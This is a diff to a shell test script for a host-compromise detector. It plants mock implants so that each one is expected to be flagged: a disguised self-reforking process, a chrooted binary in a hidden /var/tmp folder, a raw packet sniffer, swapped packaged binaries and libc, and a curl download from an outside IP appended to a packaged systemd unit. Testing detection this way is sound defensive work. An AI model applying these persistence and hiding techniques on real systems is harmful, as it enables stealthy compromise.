@@ -12,6 +12,12 @@
 #   walk that looks for them;
 # - a process disguised as a kernel thread by a command line of 2 MiB, past any limit a whole
 #   reading would set;
+# - an implant chrooted into a hidden folder of /var/tmp;
+# - an implant that starts a new copy of itself every 3 ms and exits (beside a shell's loop);
+# - a packet sniffer run by the packaged python3;
+# - a line added to a packaged cron file and to a packaged unit, each starting packaged programs;
+# - a changed packaged program started and the original put back at its path, and a changed
+#   packaged library bound over the original inside a mount namespace of its own;
 # - a modified packaged program whose entry in Tarnwick's own digest cache is rewritten to give
 #   its new identity the package's digest (the caches are this namespace's own).
 #
@@ -120,15 +126,120 @@ plant_long_disguise() {
         "^Disguised as a kernel thread: pid $! calls itself \[kworker/0:2\] and runs /usr/bin/sleep"
 }
 
+# What runs against what its path holds: a changed program started and the original put back
+# at its path; a changed library bound over the packaged one inside a mount namespace of its own.
+plant_put_back_program() {
+    overlay /usr/bin
+    cp /usr/bin/tail "$plant/tail-original"
+    cat "$plant/tail-original" - <<<'x' >/usr/bin/tail
+    /usr/bin/tail -f /dev/null &
+    started $!
+    runs $! /usr/bin/tail
+    cp "$plant/tail-original" /usr/bin/.tail-new
+    mv /usr/bin/.tail-new /usr/bin/tail
+    expect vexmoor.artefact.nonappledaemon \
+        "^Non Apple Daemon: pid $! runs deleted executable (/usr)?/bin/tail, replaced on disk, not by package coreutils$"
+}
+
+plant_namespace_library() {
+    local library
+    library=$(realpath "$(ldd /usr/bin/sleep | awk '/libc\.so/ {print $3}')")
+    cat "$library" - <<<'x' >"$plant/libc-changed"
+    unshare --mount --propagation private bash -c \
+        "mount --bind $(printf %q "$plant/libc-changed") $library && exec /usr/bin/sleep 1000" &
+    started $!
+    runs $! /usr/bin/sleep
+    expect vexmoor.artefact.ldidsigned \
+        "^Fake signed: (/usr)?$(pattern "${library#/usr}"), package libc6(:[a-z0-9]+)?, MD5 expected [0-9a-f]{32}, found [0-9a-f]{32}, another file at its path now, mapped by pid $! "
+}
+
+# Files a package owns, changed to start code through packaged programs only: a line added to a
+# packaged cron script (a configuration file) and an ExecStartPost line added to a packaged unit.
+plant_changed_packaged_start_up() {
+    local cron=/etc/cron.daily/dpkg unit=/usr/lib/systemd/system/apt-daily.service line
+    [[ -f $cron && -f $unit ]] || skip "needs dpkg's daily cron script and apt's daily unit"
+    overlay /etc
+    overlay /usr/lib
+    echo '/usr/bin/python3 -c "import socket"' >>"$cron"
+    line=$(wc -l <"$cron")
+    expect vexmoor.artefact.persistence \
+        "^Start-up entry $(pattern "$cron") line $line is in a file package dpkg installed otherwise: /usr/bin/python3 "
+    echo 'ExecStartPost=/usr/bin/curl -so /var/tmp/u http://203.0.113.9/u' >>"$unit"
+    line=$(wc -l <"$unit")
+    expect vexmoor.artefact.persistence \
+        "^Start-up entry (/usr)?/lib/systemd/system/apt-daily\.service line $line is in a file package apt installed otherwise: /usr/bin/curl "
+}
+
+# A sniffer run by the packaged python3: the script it runs is what captures.
+plant_packaged_interpreter_sniffer() {
+    cat >"$plant/sniff.py" <<'PY'
+import socket, time
+s = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(0x88b7))
+s.bind(("lo", 0x88b7))
+time.sleep(1000)
+PY
+    /usr/bin/python3 "$plant/sniff.py" &
+    started $!
+    listens $!
+    expect vexmoor.artefact.packetcapture \
+        "^Packet socket \(protocol 0x88b7, interface 1, user 0\) held by pid $! \(.*, script $(pattern "$plant/sniff.py"), no package\)$"
+}
+
+# An implant that starts a new copy of itself every 3 ms and exits, so that no pid stays to be
+# read; beside it, a shell's loop that starts one program again and again (a look-alike).
+plant_restless_implant() {
+    overlay /usr/local/bin
+    gcc -O1 -o /usr/local/bin/kworkerd -x c - <<'C'
+#include <unistd.h>
+int main(int argc, char** argv) {
+    (void)argc;
+    usleep(3000);
+    if (fork() != 0) _exit(0);
+    execv("/proc/self/exe", argv);
+    return 1;
+}
+C
+    /usr/local/bin/kworkerd &
+    started $!
+    (while :; do /usr/bin/true; done) &
+    started $!
+    silent "^Restless process: /usr/bin/true "
+    expect vexmoor.artefact.hiddenprocess \
+        "^Restless process: /usr/local/bin/kworkerd \(no package\) ran under [0-9]+ pids in [0-9]+ ms, each gone as the next started: "
+}
+
+# An implant chrooted into a folder of its own, with the libraries its program needs.
+plant_chrooted_implant() {
+    local root=/var/tmp/.x lib
+    mkdir -p "$root/bin"
+    cp /usr/bin/sleep "$root/bin/kthreadd"
+    for lib in $(ldd /usr/bin/sleep | grep -o '/[^ ]*'); do
+        mkdir -p "$root$(dirname "$lib")"
+        cp "$lib" "$root$lib"
+    done
+    chroot "$root" /bin/kthreadd 1000 &
+    started $!
+    runs $! "$root/bin/kthreadd"
+    expect vexmoor.artefact.scratchprogram \
+        "^Program in /var/tmp/: pid $! runs $(pattern "$root/bin/kthreadd") \(chrooted into $(pattern "$root")\)$"
+}
+
 plant_hiding_kit
+plant_restless_implant
+plant_packaged_interpreter_sniffer
+plant_changed_packaged_start_up
+plant_put_back_program
+plant_namespace_library
 plant_covering_mounts
 plant_deep_set_id_shell
 plant_long_disguise
+plant_chrooted_implant
 
 # (facts exits 1 when a verdict finds something.)
 timeout 120 "$binary" facts --json --no-cache >"$plant/facts.json" || (($? == 1))
 printf '%s\n' "${expectations[@]}" >"$plant/expected.tsv"
-python3 - "$plant/facts.json" "$plant/expected.tsv" <<'PY'
+printf '%s\n' "${silences[@]}" >"$plant/silent.txt"
+python3 - "$plant/facts.json" "$plant/expected.tsv" "$plant/silent.txt" <<'PY'
 import json, re, sys
 facts = {f["identifier"]: f for f in json.load(open(sys.argv[1]))["facts"]}
 problems = []
@@ -140,6 +251,11 @@ for line in open(sys.argv[2]).read().splitlines():
         problems.append(f"{identifier} did not fail")
     elif not any(re.search(evidence, d) for d in details):
         problems.append(f"{identifier}: no details line matches {evidence!r} in {details[:8]}")
+for pattern in filter(None, open(sys.argv[3]).read().splitlines()):
+    for identifier, fact in facts.items():
+        for d in fact.get("details", []):
+            if re.search(pattern, d):
+                problems.append(f"{identifier}: a look-alike is reported: {d!r}")
 for problem in problems:
     print("FAIL:", problem)
 sys.exit(1 if problems else 0)
@@ -152,7 +268,9 @@ mkdir -p -m 0700 /var/cache/tarnwick
 overlay /usr/bin
 cp /usr/bin/sleep "$plant/sleep-copy"
 printf 'x' >>"$plant/sleep-copy"
-cat "$plant/sleep-copy" >/usr/bin/sleep
+# A new file put in its place: planted processes run the old one.
+cp "$plant/sleep-copy" /usr/bin/.sleep-new
+mv /usr/bin/.sleep-new /usr/bin/sleep
 expected=$(awk '$2 ~ /bin\/sleep$/ {print $1}' /var/lib/dpkg/info/coreutils.md5sums)
 found=$(md5sum /usr/bin/sleep | cut -d' ' -f1)
 timeout 120 "$binary" facts --json >/dev/null || (($? == 1))
